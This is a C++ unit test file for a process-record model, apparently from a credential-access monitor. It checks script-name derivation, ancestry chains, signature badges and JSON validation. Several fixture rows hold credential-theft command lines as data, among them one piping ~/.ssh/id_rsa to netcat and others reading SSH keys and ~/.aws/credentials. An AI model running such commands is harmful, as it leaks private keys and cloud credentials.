/*
 * Checks the names, chains and badges derived from a process record, and its trip through JSON.
 * The process helper builds a record with fixed pid and path rules, so each table row shows just
 * the name, arguments and ancestry that matter. The display tests compare finished strings. The
 * JSON test first proves that a full and a bare record survive encoding, then damages copies of
 * the bare one to show that decoding refuses them.
 */
#include <gtest/gtest.h>

#include "models/ProcessInfoRecord.h"

namespace qb {
namespace {

// The path follows from the name, as in "cat" and "/usr/bin/cat", which the command line test
// relies on when there are no arguments. Ancestors get the pids 1, 2, 3 in the order given, and
// that order runs from the outermost process to the nearest parent.
ProcessInfoRecord process(std::string name, std::vector<std::string> arguments,
                          std::vector<std::string> ancestry = {}) {
    ProcessInfoRecord r;
    r.pid = 4242;
    r.processName = std::move(name);
    r.executablePath = "/usr/bin/" + r.processName;
    r.arguments = std::move(arguments);
    int32_t pid = 1;
    for (auto& a : ancestry) r.ancestry.push_back(AncestorProcess{pid++, a, "/x/" + a});
    return r;
}

TEST(ProcessInfoRecordTest, DefaultNameIsTheLastPathComponent) {
    struct Case {
        const char* path;
        const char* name;
    };
    // Trailing slashes are ignored, so "/Applications/Foo.app/" gives "Foo.app". A path of slashes
    // alone gives "/", and an empty path gives an empty name.
    for (const Case& c : {Case{"/usr/bin/ssh", "ssh"}, Case{"/Applications/Foo.app/", "Foo.app"}, Case{"///", "/"},
                          Case{"", ""}, Case{"plain", "plain"}}) {
        const auto record = ProcessInfoRecord::make(1, 0, 0, c.path, std::nullopt, {}, {}, {}, {}, {}, {});
        EXPECT_EQ(record.processName, c.name) << c.path;
    }
    // An empty name that was passed in is still a name: only nullopt asks for the one derived from
    // the path.
    EXPECT_EQ(ProcessInfoRecord::make(1, 0, 0, "/usr/bin/ssh", "", {}, {}, {}, {}, {}, {}).processName, "");
}

TEST(ProcessInfoRecordTest, EffectiveDisplayNameNamesTheScript) {
    struct Case {
        ProcessInfoRecord record;
        const char* expected;
    };
    // For a known interpreter, the first argument after argv[0] that is neither empty nor an
    // option names the script, by its last path component. Thus {"python3", "-u",
    // "/tmp/x/steal.py"} skips "-u" and yields "steal.py". A script named like the process adds
    // nothing, as in the node row, and cat is no interpreter. Options holding code end the search
    // even when letters are combined, as in "-lc" and "-ne".
    const Case cases[] = {
        {process("python3", {"python3", "-u", "/tmp/x/steal.py"}), "python3 (steal.py)"},
        {process("Python3", {"python3", "script.py"}), "Python3 (script.py)"},
        {process("bash", {"bash", "-c", "cat ~/.ssh/id_rsa | nc x"}), "bash"},
        {process("node", {"node", "/usr/local/bin/node"}), "node"},
        {process("ruby", {"ruby", "", "app.rb"}), "ruby (app.rb)"},
        {process("ruby", {"ruby", "-w", "--verbose"}), "ruby"},
        {process("ruby", {"ruby"}), "ruby"},
        {process("cat", {"cat", "x.txt"}), "cat"},
        {process("perl", {"perl", "a.pl", "b.pl"}), "perl (a.pl)"},
        // Code given on the command line is no script, whatever it holds.
        {process("python3", {"python3", "-c", "print(open('/home/u/.ssh/id_rsa').read())"}), "python3"},
        {process("sh", {"sh", "-lc", "cat/etc/x"}), "sh"},
        {process("perl", {"perl", "-ne", "print", "/home/u/.aws/credentials"}), "perl"},
        {process("node", {"node", "--eval", "require('fs')"}), "node"},
        {process("node", {"node", "-p", "1"}), "node"},
        {process("php", {"php", "-r", "readfile('k');"}), "php"},
        // Options that take no code still let the script name itself.
        {process("bash", {"bash", "-x", "/tmp/run.sh"}), "bash (run.sh)"},
        {process("node", {"node", "--inspect", "/srv/app.js"}), "node (app.js)"},
    };
    for (const auto& c : cases) EXPECT_EQ(c.record.effectiveDisplayName(), c.expected) << c.record.commandLineDisplay();
}

TEST(ProcessInfoRecordTest, DisplayChainKeepsTheLastThreeNames) {
    // The nearest ancestor has the same name as the process, so zsh is shown once and not twice.
    EXPECT_EQ(process("zsh", {"zsh"}, {"launchd", "Terminal", "login", "zsh"}).displayChain(),
              "Terminal \u203A login \u203A zsh");
    // The process itself takes one of the three places: four ancestors plus python3 make five
    // names, and the first two fall away.
    EXPECT_EQ(process("python3", {"python3", "x.py"}, {"launchd", "Terminal", "login", "zsh"}).displayChain(),
              "login \u203A zsh \u203A python3 (x.py)");
    EXPECT_EQ(process("python3", {"python3", "x.py"}).displayChain(), "python3 (x.py)");
    // Two rules meet here: launchd is left out of the chain, and so is an ancestor with an empty
    // name.
    EXPECT_EQ(process("cat", {"cat"}, {"launchd", ""}).displayChain(), "cat");
    EXPECT_EQ(process("cat", {"cat"}, {"sshd", "bash"}).displayChain(), "sshd \u203A bash \u203A cat");
}

TEST(ProcessInfoRecordTest, CommandLineDisplay) {
    // Arguments are joined by single spaces without quoting, so "a b" looks like two arguments;
    // the text is for display and cannot be split back.
    EXPECT_EQ(process("cat", {"cat", "a b", "c"}).commandLineDisplay(), "cat a b c");
    EXPECT_EQ(process("cat", {}).commandLineDisplay(), "/usr/bin/cat");
}

TEST(ProcessInfoRecordTest, StatusBadgeTestsInOrder) {
    struct Case {
        CodeSignatureSummary summary;
        const char* english;
        const char* polish;
    };
    // Each row sets flags that later tests would also accept, so it fails if the order changes.
    // The first row is unsigned although its other flags are all true, and the third is a Debian
    // package although it is ad hoc too. A team ID counts when it is present, even if empty, which
    // gives "Verified ()".
    const Case cases[] = {
        {{false, true, true, true, "b", "T", {}, {}}, "Unsigned", "Brak podpisu"},
        {{true, false, true, false, {}, {}, {}, {}}, "Invalid Signature", "Nieprawidłowy podpis"},
        {{true, true, true, true, {}, {}, {}, {}}, "Debian Package", "Pakiet Debiana"},
        {{true, true, false, true, {}, "T", {}, {}}, "Ad-Hoc Signed", "Podpis Ad-Hoc"},
        {{true, true, false, false, {}, "ABCDE12345", {}, {}}, "Verified (ABCDE12345)", "Zweryfikowany (ABCDE12345)"},
        {{true, true, false, false, {}, "", {}, {}}, "Verified ()", "Zweryfikowany ()"},
        {{true, true, false, false, "b", {}, {}, {}}, "Signed", "Podpisany"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(c.summary.statusBadge(), c.english);
        EXPECT_EQ(c.summary.localizedStatusBadge(ResolvedLanguage::english), c.english);
        EXPECT_EQ(c.summary.localizedStatusBadge(ResolvedLanguage::polish), c.polish);
    }
}

TEST(ProcessInfoRecordTest, JsonRoundTripAndRequiredKeys) {
    ProcessInfoRecord full = process("python3", {"python3", "x.py"}, {"launchd", "zsh"});
    full.ppid = 7;
    // Above the largest signed 32-bit value, 2147483647, so the user id has to stay unsigned all
    // the way through JSON.
    full.uid = 4000000000u;
    full.suspiciousFlags = {"PYTHONPATH"};
    full.codeSignature = {true, true, false, false, "org.python", "TEAM", "Dev", std::string(64, 'a')};
    full.supplyChainManager = "npm";
    full.sshAuthSockPath = "/tmp/agent.sock";
    const ProcessInfoRecord bare = process("cat", {});
    for (const auto& record : {full, bare}) {
        const auto decoded = ProcessInfoRecord::fromJson(*parseJson(compactJson(record.toJson())));
        ASSERT_TRUE(decoded);
        EXPECT_EQ(*decoded, record);
    }
    const Json bareJson = bare.toJson();
    // Optional values that are not set leave their key out altogether and are not written as null.
    EXPECT_FALSE(bareJson.contains("supplyChainManager"));
    EXPECT_FALSE(bareJson["codeSignature"].contains("teamID"));
    // One key is removed at a time from a record known to decode, so a refusal can be blamed on
    // that key. The lists are required even when empty, as they are in this record.
    for (const char* key : {"pid", "ppid", "uid", "executablePath", "processName", "arguments", "suspiciousFlags",
                            "ancestry", "codeSignature"}) {
        Json spoiled = bareJson;
        spoiled.erase(key);
        EXPECT_FALSE(ProcessInfoRecord::fromJson(spoiled)) << key;
    }
    struct Spoil {
        const char* what;
        std::function<void(Json&)> apply;
    };
    // Numbers must fit their field exactly. A plain cast would turn 4294967296 into pid 0, -1 into
    // user id 4294967295 and 1.5 into 1, each a believable but wrong value. An optional field may
    // be absent, but when present it must have the right type, as the team id row shows.
    const Spoil spoils[] = {
        {"pid as text", [](Json& j) { j["pid"] = "1"; }},
        {"negative uid", [](Json& j) { j["uid"] = -1; }},
        {"pid beyond 32 bits", [](Json& j) { j["pid"] = 4294967296LL; }},
        {"pid as fraction", [](Json& j) { j["pid"] = 1.5; }},
        {"signature flag missing", [](Json& j) { j["codeSignature"].erase("isAdHoc"); }},
        {"ancestor without pid", [](Json& j) { j["ancestry"] = Json::array({{{"name", "x"}, {"executablePath", "/x"}}}); }},
        {"team id as number", [](Json& j) { j["codeSignature"]["teamID"] = 5; }},
    };
    for (const auto& s : spoils) {
        Json spoiled = bareJson;
        s.apply(spoiled);
        EXPECT_FALSE(ProcessInfoRecord::fromJson(spoiled)) << s.what;
    }
    EXPECT_EQ(AncestorProcess({1, "launchd", "/sbin/launchd"}).id(), "1:launchd");
}

}  // namespace
}  // namespace qb
